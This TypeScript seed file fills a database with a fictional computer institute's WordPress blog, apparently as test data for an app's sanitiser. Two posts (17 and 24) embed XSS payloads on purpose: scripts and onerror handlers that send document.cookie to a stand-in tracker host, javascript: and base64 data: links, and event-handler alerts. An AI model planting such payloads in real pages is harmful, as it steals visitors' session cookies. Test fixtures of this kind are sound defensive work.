import type Database from 'better-sqlite3';
import { hashPostPassword } from './password.js';
import { createBlogSchema } from './schema.js';

// The institute's blog as a WordPress site would hold it: titles and bodies already rendered
// (character references, block markup), site time +05:30, fixed ids and dates.

/** The blog's category that the app lists. */
export const BLOG_CATEGORY = 32;

const SITE_OFFSET_MINUTES = 330;

/** Size of the pictures in files/images/blog, as the pictures script draws them. */
const PICTURE = { width: 1024, height: 576 };

/** Password of the seeded protected post; a setting so that no password is built in. */
const PROTECTED_POST_PASSWORD = process.env.QUORVEL_BLOG_POST_PASSWORD ?? 'roster-2025';

interface SeedUser {
  id: number;
  login: string;
  slug: string;
  email: string;
  name: string;
  description?: string;
  url?: string;
}

interface SeedTerm {
  id: number;
  taxonomy: 'category' | 'post_tag';
  name: string;
  slug: string;
}

interface SeedMedia {
  id: number;
  /** The picture file's number: files/images/blog/<n>.jpg. */
  n: number;
  parent: number;
  slug: string;
  alt: string;
  caption?: string;
}

interface SeedPost {
  id: number;
  slug: string;
  title: string;
  /** Site time, 'YYYY-MM-DD HH:MM:SS'. */
  date: string;
  modified?: string;
  author: number;
  media?: number;
  categories: number[];
  tags?: number[];
  content: string;
  excerpt?: string;
  status?: 'publish' | 'draft' | 'future';
  password?: string;
  sticky?: boolean;
  comments?: 'open' | 'closed';
}

const USERS: SeedUser[] = [
  {
    id: 1,
    login: 'admin',
    slug: 'admin',
    email: 'admin@quorvel.example',
    name: 'Quorvel Admin',
    url: '{{home}}',
  },
  {
    id: 2,
    login: 'placements',
    slug: 'placement-cell',
    email: 'placements@quorvel.example',
    name: 'Training &amp; Placement Cell',
    description: 'News from the Training &amp; Placement Cell.',
  },
  // A writer who never set a display name: WordPress serves an empty name.
  { id: 3, login: 'guest', slug: 'guest-writer', email: 'guest.writer@quorvel.example', name: '' },
  {
    id: 4,
    login: 'meera',
    slug: 'meera-nair',
    email: 'meera.nair@quorvel.example',
    name: 'Meera Nair',
    description: 'Faculty, programming and web development.',
  },
  {
    id: 5,
    login: 'arjun',
    slug: 'arjun-dsouza',
    email: 'arjun.dsouza@quorvel.example',
    name: 'Arjun D\u2019Souza',
    description: 'Faculty, <em>computer fundamentals</em> &amp; networking.',
  },
];

/** The author of post 20 was deleted: its author embed is WordPress's error object. */
const DELETED_AUTHOR = 9;

const TERMS: SeedTerm[] = [
  { id: 1, taxonomy: 'category', name: 'Uncategorized', slug: 'uncategorized' },
  { id: BLOG_CATEGORY, taxonomy: 'category', name: 'Blog', slug: 'blog' },
  { id: 33, taxonomy: 'category', name: 'Placements', slug: 'placements' },
  { id: 35, taxonomy: 'category', name: 'Press Releases', slug: 'press-releases' },
  { id: 40, taxonomy: 'post_tag', name: 'Python', slug: 'python' },
  { id: 41, taxonomy: 'post_tag', name: 'Careers', slug: 'careers' },
  { id: 42, taxonomy: 'post_tag', name: 'Exams', slug: 'exams' },
  { id: 43, taxonomy: 'post_tag', name: 'Web Development', slug: 'web-development' },
  { id: 44, taxonomy: 'post_tag', name: 'Events', slug: 'events' },
];

const MEDIA: SeedMedia[] = [
  {
    id: 101,
    n: 1,
    parent: 11,
    slug: 'students-illustration',
    alt: 'Illustration of students at their desks',
  },
  {
    id: 102,
    n: 2,
    parent: 35,
    slug: 'certificate-illustration',
    alt: 'Illustration of a certificate',
  },
  { id: 103, n: 3, parent: 22, slug: 'laptop-illustration', alt: 'Illustration of a laptop' },
  { id: 104, n: 4, parent: 16, slug: 'code-illustration', alt: 'Illustration of code on a screen' },
  {
    id: 105,
    n: 5,
    parent: 12,
    slug: 'calendar-illustration',
    alt: 'Illustration of a calendar',
    caption: '<p>Admissions are open from 9 a.m. to 7 p.m., Monday to Saturday.</p>\n',
  },
  {
    id: 106,
    n: 6,
    parent: 23,
    slug: 'trophy-illustration',
    alt: 'Illustration of a trophy',
    caption: '<p>42 offers in one day &#8211; a record for the Placement Cell</p>\n',
  },
  {
    id: 107,
    n: 7,
    parent: 19,
    slug: 'light-bulb-illustration',
    alt: 'Illustration of a light bulb',
  },
  { id: 108, n: 8, parent: 14, slug: 'book-illustration', alt: 'Illustration of an open book' },
  // Attached to the draft post 60: visitors may not read it, so its embed is an error.
  { id: 109, n: 5, parent: 60, slug: 'new-branch-calendar', alt: 'Illustration of a calendar' },
];

/** Block-editor markup: blocks separated by blank lines, as WordPress renders it. */
function blocks(...parts: string[]): string {
  return `\n${parts.join('\n\n\n\n')}\n`;
}

/** Classic-editor markup after wpautop: one element per line. */
function classic(...parts: string[]): string {
  return `${parts.join('\n')}\n`;
}

function picture(mediaId: number): string {
  const m = MEDIA.find((item) => item.id === mediaId);
  if (!m) throw new Error(`no seeded picture ${mediaId}`);
  return (
    `<figure class="wp-block-image size-large"><img decoding="async" width="${PICTURE.width}" ` +
    `height="${PICTURE.height}" src="{{files}}/images/blog/${m.n}.jpg" alt="${m.alt}" ` +
    `class="wp-image-${m.id}"/></figure>`
  );
}

function list(...items: string[]): string {
  return `<ul class="wp-block-list">\n${items.map((i) => `<li>${i}</li>`).join('\n')}\n</ul>`;
}

const HOSTILE_DATA_LINK = `data:text/html;base64,${Buffer.from(
  "<script>alert('brochure')</script>",
).toString('base64')}`;

const POSTS: SeedPost[] = [
  {
    id: 11,
    slug: 'welcome-to-the-quorvel-blog',
    title: 'Welcome to the Quorvel Computer Education blog',
    date: '2025-01-06 10:00:00',
    author: 1,
    media: 101,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>Welcome to the new blog of Quorvel Computer Education! For more than fifteen years we have taught programming, office skills and accounting at our branches, and this is where we will now share our news, study tips and stories from the classroom.</p>',
      '<h2 class="wp-block-heading">What you&#8217;ll find here</h2>',
      list(
        'Announcements of new batches, workshops and holidays',
        'Study guides written by our faculty',
        'Placement news and interview tips',
        'Stories from our students and alumni',
      ),
      picture(101),
      '<p>Is there a topic you would like us to cover? Tell us through the feedback form in the Quorvel app.</p>',
    ),
  },
  {
    // Written later than its neighbours but dated back: the feed orders by date, not by id.
    id: 36,
    slug: 'from-the-archives-our-very-first-batch',
    title: 'From the archives: our very first batch, 2009',
    date: '2025-01-10 18:00:00',
    author: 1,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>Our first batch had eleven students, six second-hand computers and one very patient instructor. Sixteen years later, several of those students teach with us.</p>',
      '<h2 class="wp-block-heading">Then and now</h2>',
      list(
        '2009: one room, one course (MS Office)',
        '2015: our second branch opens',
        '2025: three branches and 20 courses',
      ),
      picture(101),
      '<p>If you were part of a batch before 2012, write to us &#8211; we would love to hear your story.</p>',
    ),
  },
  {
    id: 12,
    slug: 'admissions-open-for-the-april-batches',
    title: 'Admissions open for the April batches &#8211; here&#8217;s what&#8217;s new',
    date: '2025-01-15 09:30:00',
    modified: '2025-01-20 12:00:00',
    author: 2,
    media: 105,
    categories: [BLOG_CATEGORY, 33],
    tags: [41],
    content: blocks(
      '<p>Admissions for the April 2025 batches are now open at all branches. Seats in the weekday morning batches usually fill up first, so we recommend registering early.</p>',
      '<h2 class="wp-block-heading">New this year</h2>',
      list(
        'A 12-week Full-Stack Web Development course',
        'Weekend batches for Tally with GST',
        'Placement support for every diploma student',
      ),
      picture(105),
      '<p>Bring a passport-size photo and a copy of your last mark sheet when you visit the admission desk.</p>',
    ),
  },
  {
    // Markup inside a title: the list renders it, the post screen shows it as text.
    id: 13,
    slug: 'python-vs-java-which-should-you-learn-first',
    title: 'Python vs. Java: which should you learn <em>first</em>?',
    date: '2025-01-28 11:00:00',
    author: 4,
    categories: [BLOG_CATEGORY],
    tags: [40],
    content: blocks(
      '<p>It is the question we hear most at the admission desk. The honest answer: it depends on what you want to build.</p>',
      '<h2 class="wp-block-heading">Choose Python if&#8230;</h2>',
      list(
        'you are new to programming',
        'you are interested in data analysis or AI',
        'you want quick results',
      ),
      '<h2 class="wp-block-heading">Choose Java if&#8230;</h2>',
      list(
        'you want to build Android apps',
        'you are preparing for campus placements at large IT firms',
      ),
      picture(104),
      '<p>Whichever you pick, the second language is always easier than the first.</p>',
    ),
  },
  {
    id: 14,
    slug: 'fees-and-scholarships-2025',
    title: 'Fees &#038; scholarships: a quick guide for 2025',
    date: '2025-02-10 16:45:00',
    author: 1,
    media: 108,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>Every year we set aside scholarships for students who need them. Here is how the fees and the scholarships work for the 2025 batches.</p>',
      '<h2 class="wp-block-heading">Paying your fees</h2>',
      list(
        'Pay in full and get 5% off',
        'Or pay in three instalments at no extra cost',
        'Receipts are sent by SMS and e-mail',
      ),
      '<h2 class="wp-block-heading">Scholarships</h2>',
      '<p>Students with a family income below the limit set by the state can apply for a 50% scholarship. Ask for the form at your branch &#8211; it takes five minutes to fill in.</p>',
      picture(108),
    ),
  },
  {
    id: 15,
    slug: 'five-habits-of-students-who-finish-projects-on-time',
    title: 'Five habits of students who finish their projects on time',
    date: '2025-02-24 08:15:00',
    author: 3,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>After years of reviewing final projects, our faculty see the same habits in the students who finish on time.</p>',
      '<h2 class="wp-block-heading">The five habits</h2>',
      '<ol class="wp-block-list">\n<li>They write down what &#8220;done&#8221; means before they start.</li>\n<li>They commit their work every day.</li>\n<li>They ask for help on day two, not day twenty.</li>\n<li>They test on the lab computers, not only at home.</li>\n<li>They keep the last week free for surprises.</li>\n</ol>',
      picture(103),
    ),
  },
  {
    id: 16,
    slug: 'hello-world-your-first-web-page',
    title: '&#8220;Hello, World!&#8221; &#8212; your first web page in 30 minutes',
    date: '2025-03-05 09:30:00',
    author: 4,
    media: 104,
    categories: [BLOG_CATEGORY],
    tags: [43],
    content: blocks(
      '<p>You need nothing but a text editor and a browser to make your first web page. Open Notepad, type the lines below and save the file as <code>index.html</code>.</p>',
      '<pre class="wp-block-code"><code>&lt;!DOCTYPE html&gt;\n&lt;title&gt;My first page&lt;/title&gt;\n&lt;h1&gt;Hello, World!&lt;/h1&gt;</code></pre>',
      '<h2 class="wp-block-heading">What just happened?</h2>',
      list(
        '<code>h1</code> is a heading',
        '<code>title</code> is the text on the browser tab',
        'the browser did the rest',
      ),
      picture(104),
    ),
  },
  {
    // An administrator may publish any markup; the app has to make it safe.
    id: 17,
    slug: 'watch-a-tour-of-our-new-computer-lab',
    title: 'Watch: a tour of our new computer lab',
    date: '2025-03-18 14:00:00',
    author: 1,
    categories: [BLOG_CATEGORY],
    content: classic(
      '<p>Our head office now has a second computer lab with 40 new workstations. Take the two-minute tour below.</p>',
      '<p><iframe loading="lazy" width="560" height="315" src="https://www.youtube.com/embed/quorvel-lab-tour" title="Quorvel lab tour" frameborder="0" allowfullscreen></iframe><br />',
      "<script>document.write('<img src=\"https://tracker.example.invalid/pixel.gif?c=' + document.cookie + '\">');</script></p>",
      '<p onclick="alert(\'Thanks for visiting!\')">Tap this paragraph to say hello to the lab team.</p>',
      '<p><button type="button" onclick="window.location=\'https://example.invalid/book\'">Book a lab visit</button></p>',
    ),
  },
  {
    // The last second of the day in site time: still 31 March wherever the reader is.
    id: 18,
    slug: 'results-of-the-march-2025-certification-exams',
    title: 'Results of the March 2025 certification exams',
    date: '2025-03-31 23:59:59',
    author: 2,
    categories: [BLOG_CATEGORY],
    tags: [42],
    content: blocks(
      '<p>The results of the March 2025 certification exams are out. Congratulations to everyone who passed!</p>',
      list('Pass rate: 91%', 'Distinctions: 37', 'Re-exams: 14 April 2025'),
      '<h2 class="wp-block-heading">Collecting your certificate</h2>',
      '<p>Certificates can be collected from your branch office from 7 April. Bring your student ID card.</p>',
      picture(102),
    ),
  },
  {
    // Ten minutes past midnight in site time, still the previous day in UTC.
    id: 19,
    slug: 'april-fools-day-programming-myths-busted',
    title: 'April Fools&#8217; Day special: 7 programming myths, busted',
    date: '2025-04-01 00:10:00',
    author: 5,
    media: 107,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>No jokes today, just the myths we hear from new students every single batch.</p>',
      '<ol class="wp-block-list">\n<li>&#8220;You need to be good at maths.&#8221; &#8211; You need to be good at patience.</li>\n<li>&#8220;Real programmers don&#8217;t use Google.&#8221; &#8211; They all do.</li>\n<li>&#8220;It&#8217;s too late to start at 30.&#8221; &#8211; Our oldest graduate was 58.</li>\n<li>&#8220;More code is better.&#8221; &#8211; Less code is better.</li>\n<li>&#8220;Bugs mean you are bad at it.&#8221; &#8211; Bugs mean you are doing it.</li>\n<li>&#8220;You must learn everything.&#8221; &#8211; Learn what you need, then the next thing.</li>\n<li>&#8220;Typing fast matters.&#8221; &#8211; Thinking slowly matters more.</li>\n</ol>',
      '<h2 class="wp-block-heading">Your turn</h2>',
      picture(107),
    ),
  },
  {
    id: 20,
    slug: 'tally-and-gst-course-new-weekend-batch',
    title: 'Tally &amp; GST course: new weekend batch',
    date: '2025-04-14 10:00:00',
    author: DELETED_AUTHOR,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>A new weekend batch of our Tally with GST course starts on Saturday, 3 May. Classes run from 10 a.m. to 1 p.m. on Saturdays and Sundays for eight weeks.</p>',
      list('Accounting basics and vouchers', 'Inventory and payroll', 'GST returns, step by step'),
      '<h2 class="wp-block-heading">Who is it for?</h2>',
      '<p>Commerce students, shop owners and anyone who keeps accounts for a small business.</p>',
      picture(103),
    ),
  },
  {
    // Password-protected: visitors get empty bodies, as from WordPress.
    id: 21,
    slug: 'staff-notice-exam-invigilation-roster',
    title: 'Staff notice: exam invigilation roster',
    date: '2025-04-28 12:00:00',
    author: 1,
    password: PROTECTED_POST_PASSWORD,
    categories: [BLOG_CATEGORY],
    comments: 'closed',
    content: classic(
      '<p>The invigilation roster for the April exams is below. Please confirm your slots with the exam cell by Friday.</p>',
      '<ul>\n<li>Batch A: Mr. Rao, Ms. Thomas</li>\n<li>Batch B: Ms. Khan, Mr. Pillai</li>\n</ul>',
    ),
  },
  {
    id: 22,
    slug: 'git-for-beginners-commit-push-repeat',
    title: 'Git for beginners &#8211; commit, push, repeat',
    date: '2025-05-09 10:30:00',
    author: 4,
    media: 103,
    categories: [BLOG_CATEGORY],
    tags: [43],
    content: blocks(
      '<p>Git keeps every version of your project, so a mistake is never more than one command away from being undone. These are the only commands you need in your first month.</p>',
      '<pre class="wp-block-code"><code>git init\ngit add .\ngit commit -m "First version"\ngit push</code></pre>',
      '<h2 class="wp-block-heading">Three rules</h2>',
      list(
        'Commit small and often',
        'Write messages your future self understands',
        'Never commit passwords',
      ),
      picture(103),
    ),
  },
  {
    id: 23,
    slug: 'placement-drive-recap-42-offers-in-one-day',
    title: 'Placement drive recap: 42 offers in one day',
    date: '2025-05-22 17:00:00',
    author: 2,
    media: 106,
    categories: [BLOG_CATEGORY, 33],
    tags: [41],
    excerpt:
      '<p>42 offers, 11 companies and one very long day &#8211; here&#8217;s how our placement drive went.</p>\n',
    content: blocks(
      '<p>Eleven companies came to our head office for the May placement drive, and by the evening 42 of our students had offers in hand.</p>',
      '<h2 class="wp-block-heading">The numbers</h2>',
      list('186 students interviewed', '42 offers made', 'Highest package: 6.2 lakh per year'),
      picture(106),
      '<p>Thank you to every company that took part, and to the students who prepared so hard.</p>',
    ),
  },
  {
    id: 24,
    slug: 'download-the-updated-course-brochure',
    title: 'Download the updated course brochure',
    date: '2025-06-04 09:00:00',
    author: 1,
    media: 108,
    categories: [BLOG_CATEGORY],
    content: classic(
      '<p>The brochure for the July 2025 batches is ready. It lists every course with its duration, fees and timings.</p>',
      `<ul>\n<li><a href="javascript:alert(document.cookie)">Download the brochure (PDF)</a></li>\n<li><a href="${HOSTILE_DATA_LINK}">Open the fee table</a></li>\n<li><a href="{{files}}/images/blog/8.jpg" target="_blank" rel="noopener">See the cover page</a></li>\n</ul>`,
      '<p><img src="{{files}}/images/blog/missing.jpg" alt="Brochure cover" onerror="this.src=\'https://tracker.example.invalid/x.gif?\'+document.cookie" /></p>',
      '<style>.header{display:none}</style>',
      '<p>Questions? <a href="#" onmouseover="alert(\'hover\')">Ask at the front desk</a>.</p>',
      '<p><svg onload="alert(\'svg\')" width="10" height="10"><circle cx="5" cy="5" r="4" /></svg></p>',
    ),
  },
  {
    id: 25,
    slug: 'summer-coding-camp-for-school-students',
    title: 'Summer coding camp for school students \u{1F389}',
    date: '2025-06-20 10:00:00',
    author: 5,
    categories: [BLOG_CATEGORY],
    tags: [44],
    content: blocks(
      '<p>Our two-week summer camp for students of classes 6 to 10 is back \u{1F680}. Children build a small game in Scratch in the first week and a web page in the second.</p>',
      list(
        'Batches: 9 a.m. and 2 p.m.',
        'Duration: 2 weeks, Monday to Friday',
        'Certificate for every participant',
      ),
      '<h2 class="wp-block-heading">How to register</h2>',
      '<p>Register at any branch. Places are limited to 20 per batch.</p>',
      picture(104),
    ),
  },
  {
    id: 27,
    slug: 'branch-timings-during-the-monsoon-holidays',
    title: 'Branch timings during the monsoon holidays',
    date: '2025-07-17 08:30:00',
    author: 1,
    media: 109,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>During the monsoon holidays all branches will keep shorter hours.</p>',
      list('Weekdays: 10 a.m. to 4 p.m.', 'Saturdays: 10 a.m. to 1 p.m.', 'Sundays: closed'),
      '<h2 class="wp-block-heading">Classes</h2>',
      '<p>Your faculty will tell you about any change to your batch timings. Online classes continue as usual.</p>',
      picture(105),
    ),
  },
  {
    id: 28,
    slug: 'resume-writing-workshop',
    title: 'Resume writing workshop &#8211; register by August 10',
    date: '2025-08-01 11:00:00',
    author: 2,
    media: 105,
    categories: [BLOG_CATEGORY, 33],
    tags: [41, 44],
    content: blocks(
      '<p>A good resume gets you the interview. In this free two-hour workshop the Placement Cell shows you how to write one that recruiters actually read.</p>',
      list('One page, no photos', 'Projects before hobbies', 'Numbers, not adjectives'),
      '<h2 class="wp-block-heading">When and where</h2>',
      '<p>Saturday, 16 August, 11 a.m., at the head office. Bring your current resume, printed or on your phone.</p>',
      picture(108),
    ),
  },
  {
    // Classic editor with a "more" tag: the summary stops at the tag.
    id: 29,
    slug: 'understanding-sql-joins-with-pictures',
    title: 'Understanding SQL joins (with pictures)',
    date: '2025-08-19 15:00:00',
    author: 4,
    categories: [BLOG_CATEGORY],
    content: classic(
      '<p>Joins are where most students first get stuck with SQL. This post explains the four joins you will use every day, with small tables you can try yourself.</p>',
      '<p><!--more--></p>',
      '<h3>The two tables</h3>',
      '<pre><code>students(id, name, course_id)\ncourses(id, title)</code></pre>',
      '<h3>INNER JOIN</h3>',
      '<p>An inner join keeps only the rows that match on both sides: students enrolled in a course that exists.</p>',
      '<pre><code>SELECT s.name, c.title\nFROM students s\nINNER JOIN courses c ON c.id = s.course_id;</code></pre>',
      '<h3>LEFT JOIN</h3>',
      '<p>A left join keeps every student, and fills the course columns with <code>NULL</code> when there is no match.</p>',
      '<table>\n<thead>\n<tr><th>Join</th><th>Keeps</th></tr>\n</thead>\n<tbody>\n<tr><td>INNER</td><td>matching rows only</td></tr>\n<tr><td>LEFT</td><td>all rows of the left table</td></tr>\n<tr><td>RIGHT</td><td>all rows of the right table</td></tr>\n<tr><td>FULL</td><td>all rows of both tables</td></tr>\n</tbody>\n</table>',
      `<p><img loading="lazy" decoding="async" src="{{files}}/images/blog/3.jpg" alt="Illustration of a laptop" width="${PICTURE.width}" height="${PICTURE.height}" /></p>`,
      '<p>Practise these on the sample database in Lab 2 &#8211; and ask your faculty for the worksheet.</p>',
    ),
  },
  {
    id: 30,
    slug: 'student-story-from-data-entry-to-data-analyst',
    title: 'Student story: from data entry to data analyst',
    date: '2025-09-02 10:00:00',
    author: 3,
    media: 101,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>Three years ago Kavya worked night shifts as a data entry operator. Today she is a data analyst at a logistics company. We asked her how she did it.</p>',
      '<blockquote class="wp-block-quote"><p>I came for an Excel course and stayed for Python. The faculty never let me give up.</p></blockquote>',
      '<h2 class="wp-block-heading">Her path</h2>',
      list(
        'Advanced Excel (3 months)',
        'Python for Data Analysis (6 months)',
        'Internship through the Placement Cell',
      ),
      picture(101),
    ),
  },
  {
    // Sticky on the site, but the REST feed ignores stickiness: it stays in date order.
    id: 31,
    slug: 'diwali-holidays-all-branches-closed',
    title: 'Diwali holidays &#8211; all branches closed October 20&#8211;22',
    date: '2025-09-16 09:00:00',
    author: 1,
    sticky: true,
    media: 105,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>All branches will be closed from 20 to 22 October for Diwali. Classes resume on Thursday, 23 October.</p>',
      list('Fee payments can still be made online', 'Exam dates are not affected'),
      '<h2 class="wp-block-heading">Happy Diwali!</h2>',
      '<p>Wishing all our students and their families a safe and happy festival.</p>',
      picture(105),
    ),
  },
  {
    id: 32,
    slug: 'dont-click-that-link-cyber-security-basics',
    title: 'Don&#8217;t click that link! Cyber-security basics for students',
    date: '2025-10-06 13:00:00',
    author: 5,
    categories: [BLOG_CATEGORY],
    content: blocks(
      '<p>Most accounts are not hacked by geniuses; they are given away by accident. Four habits keep you safe.</p>',
      '<h2 class="wp-block-heading">Four habits</h2>',
      list(
        'Use a different password for every site',
        'Turn on two-step verification',
        'Never share an OTP &#8211; not even with us',
        'Check the address before you type a password',
      ),
      picture(103),
      '<p>Our Cyber Security Fundamentals course starts in November.</p>',
    ),
  },
  {
    id: 33,
    slug: 'new-ai-and-machine-learning-course',
    title: 'Our new AI &amp; Machine Learning course',
    date: '2025-10-27 10:00:00',
    author: 4,
    media: 107,
    categories: [BLOG_CATEGORY],
    tags: [40],
    content: blocks(
      '<p>From January 2026 we offer a six-month course in AI &amp; Machine Learning for students who already know Python.</p>',
      '<h2 class="wp-block-heading">Modules</h2>',
      list(
        'Statistics refresher',
        'Machine learning with scikit-learn',
        'Neural networks, gently',
        'A final project with real data',
      ),
      picture(107),
      '<p>An entrance test checks your Python basics. Sample questions are available at the branches.</p>',
    ),
  },
  {
    id: 34,
    slug: 'childrens-day-quiz-winners-announced',
    title: 'Children&#8217;s Day quiz: winners announced',
    date: '2025-11-14 10:00:00',
    author: 2,
    categories: [BLOG_CATEGORY],
    tags: [44],
    content: blocks(
      '<p>More than 300 school students took part in our Children&#8217;s Day computer quiz. Here are the winners.</p>',
      '<ol class="wp-block-list">\n<li>Aditi S., class 9</li>\n<li>Rohan M., class 8</li>\n<li>Fatima K., class 10</li>\n</ol>',
      '<h2 class="wp-block-heading">Prizes</h2>',
      '<p>Winners receive a free summer camp seat. Certificates for all participants are at the branches.</p>',
      picture(106),
    ),
  },
  {
    id: 35,
    slug: 'year-end-exam-schedule-december-2025',
    title: 'Year-end exam schedule &#8211; December 2025',
    date: '2025-12-01 09:00:00',
    modified: '2025-12-03 14:20:00',
    author: 1,
    media: 102,
    categories: [BLOG_CATEGORY],
    tags: [42],
    content: blocks(
      '<p>The year-end exams for all diploma courses take place from 15 to 20 December. Hall tickets are issued from 8 December.</p>',
      '<h2 class="wp-block-heading">Schedule</h2>',
      list(
        '15 Dec: theory papers',
        '17 Dec: practical exams, batch A',
        '18 Dec: practical exams, batch B',
        '20 Dec: viva',
      ),
      '<p><strong>Updated 3 December:</strong> the viva starts at 11 a.m., not 10 a.m.</p>',
      picture(102),
    ),
  },

  // Other categories.
  {
    id: 40,
    slug: 'campus-recruitment-calendar-february-march-2025',
    title: 'Campus recruitment calendar, February&#8211;March 2025',
    date: '2025-02-01 10:00:00',
    author: 2,
    categories: [33],
    tags: [41],
    content: blocks(
      '<p>These companies visit our head office in February and March. Register with the Placement Cell to be shortlisted.</p>',
      list(
        '12 Feb: two IT services firms',
        '26 Feb: a bank (back-office roles)',
        '12 Mar: a logistics company',
      ),
    ),
  },
  {
    id: 41,
    slug: 'interview-etiquette-dress-speak-follow-up',
    title: 'Interview etiquette: dress, speak, follow up',
    date: '2025-06-10 10:00:00',
    author: 2,
    categories: [33],
    tags: [41],
    content: blocks(
      '<p>Your skills get you shortlisted; your manners get you hired.</p>',
      list(
        'Arrive 15 minutes early',
        'Switch your phone off',
        'Send a thank-you message the same day',
      ),
    ),
  },
  {
    id: 42,
    slug: 'holiday-list-second-half-2025',
    title: 'Holiday list for the second half of 2025',
    date: '2025-08-25 10:00:00',
    author: 1,
    categories: [1],
    content: blocks(
      '<p>The holiday list for July to December 2025 is on the notice board of every branch.</p>',
    ),
  },
  {
    id: 43,
    slug: 'placement-statistics-2024-25',
    title: 'Placement statistics for 2024&#8211;25',
    date: '2025-11-05 10:00:00',
    author: 2,
    categories: [33],
    content: blocks(
      '<p>In 2024&#8211;25, 312 of our diploma students were placed, with a median salary of 3.1 lakh per year.</p>',
    ),
  },

  // Not published: never listed.
  {
    id: 60,
    slug: 'new-branch-opening-soon',
    title: 'New branch opening soon',
    date: '2025-12-10 10:00:00',
    author: 1,
    status: 'draft',
    media: 109,
    categories: [BLOG_CATEGORY],
    content: blocks('<p>Draft: details of the fourth branch follow once the lease is signed.</p>'),
  },
  {
    id: 61,
    slug: 'new-year-new-batches',
    title: 'New year, new batches',
    date: '2026-01-05 09:00:00',
    author: 1,
    status: 'future',
    categories: [BLOG_CATEGORY],
    content: blocks('<p>Scheduled: the January 2026 batch list.</p>'),
  },
];

const CLEAR = [
  'DELETE FROM wp_term_relationships',
  'DELETE FROM wp_posts',
  'DELETE FROM wp_media',
  'DELETE FROM wp_terms',
  'DELETE FROM wp_users',
  'DELETE FROM wp_options',
];

/** Site time to UTC, both as 'YYYY-MM-DD HH:MM:SS'. */
function toGmt(local: string): string {
  const t = Date.parse(`${local.replace(' ', 'T')}Z`) - SITE_OFFSET_MINUTES * 60_000;
  return new Date(t).toISOString().slice(0, 19).replace('T', ' ');
}

function minutesBefore(local: string, minutes: number): string {
  const t = Date.parse(`${local.replace(' ', 'T')}Z`) - minutes * 60_000;
  return new Date(t).toISOString().slice(0, 19).replace('T', ' ');
}

/** Empties the blog tables and fills them with the institute's posts. */
export function seedBlog(db: Database.Database, publicUrl: string): void {
  createBlogSchema(db);
  const base = publicUrl.replace(/\/+$/, '');
  const home = `${base}/blog`;
  const fill = (text: string): string =>
    text.replaceAll('{{files}}', `${base}/files`).replaceAll('{{home}}', home);

  const insertOption = db.prepare(
    'INSERT INTO wp_options (option_name, option_value) VALUES (?, ?)',
  );
  const insertUser = db.prepare(
    `INSERT INTO wp_users (ID, user_login, user_nicename, user_email, user_url, display_name, description)
     VALUES (@id, @login, @slug, @email, @url, @name, @description)`,
  );
  const insertTerm = db.prepare(
    'INSERT INTO wp_terms (term_id, name, slug, taxonomy) VALUES (@id, @name, @slug, @taxonomy)',
  );
  const insertMedia = db.prepare(
    `INSERT INTO wp_media (ID, post_parent, post_author, post_date, post_date_gmt, post_name, post_title,
       caption, alt_text, mime_type, file, width, height)
     VALUES (@id, @parent, 1, @date, @dateGmt, @slug, @slug, @caption, @alt, 'image/jpeg', @file, @width, @height)`,
  );
  const insertPost = db.prepare(
    `INSERT INTO wp_posts (ID, post_author, post_date, post_date_gmt, post_modified, post_modified_gmt,
       post_title, post_content, post_excerpt, post_status, post_password, post_name, comment_status,
       ping_status, sticky, featured_media)
     VALUES (@id, @author, @date, @dateGmt, @modified, @modifiedGmt, @title, @content, @excerpt,
       @status, @password, @slug, @comments, 'open', @sticky, @media)`,
  );
  const relate = db.prepare('INSERT INTO wp_term_relationships (object_id, term_id) VALUES (?, ?)');

  db.transaction(() => {
    for (const sql of CLEAR) db.prepare(sql).run();
    const options: [string, string][] = [
      ['home', home],
      ['siteurl', home],
      ['blogname', 'Quorvel Computer Education'],
      ['gmt_offset', String(SITE_OFFSET_MINUTES / 60)],
      ['timezone_string', 'Asia/Kolkata'],
      ['upload_url_path', `${base}/files/images`],
    ];
    for (const [name, value] of options) insertOption.run(name, value);
    for (const u of USERS) {
      insertUser.run({ ...u, url: fill(u.url ?? ''), description: u.description ?? '' });
    }
    for (const t of TERMS) insertTerm.run(t);
    const postDate = new Map(POSTS.map((p) => [p.id, p.date]));
    for (const m of MEDIA) {
      const date = minutesBefore(postDate.get(m.parent) ?? '2025-01-01 09:00:00', 30);
      insertMedia.run({
        id: m.id,
        parent: m.parent,
        date,
        dateGmt: toGmt(date),
        slug: m.slug,
        caption: m.caption ?? '',
        alt: m.alt,
        file: `blog/${m.n}.jpg`,
        ...PICTURE,
      });
    }
    for (const p of POSTS) {
      const modified = p.modified ?? p.date;
      insertPost.run({
        id: p.id,
        author: p.author,
        date: p.date,
        dateGmt: toGmt(p.date),
        modified,
        modifiedGmt: toGmt(modified),
        title: p.title,
        content: fill(p.content),
        excerpt: p.excerpt ?? '',
        status: p.status ?? 'publish',
        password: p.password ? hashPostPassword(p.password) : '',
        slug: p.slug,
        comments: p.comments ?? 'open',
        sticky: p.sticky ? 1 : 0,
        media: p.media ?? 0,
      });
      for (const term of [...p.categories, ...(p.tags ?? [])]) relate.run(p.id, term);
    }
  })();
}
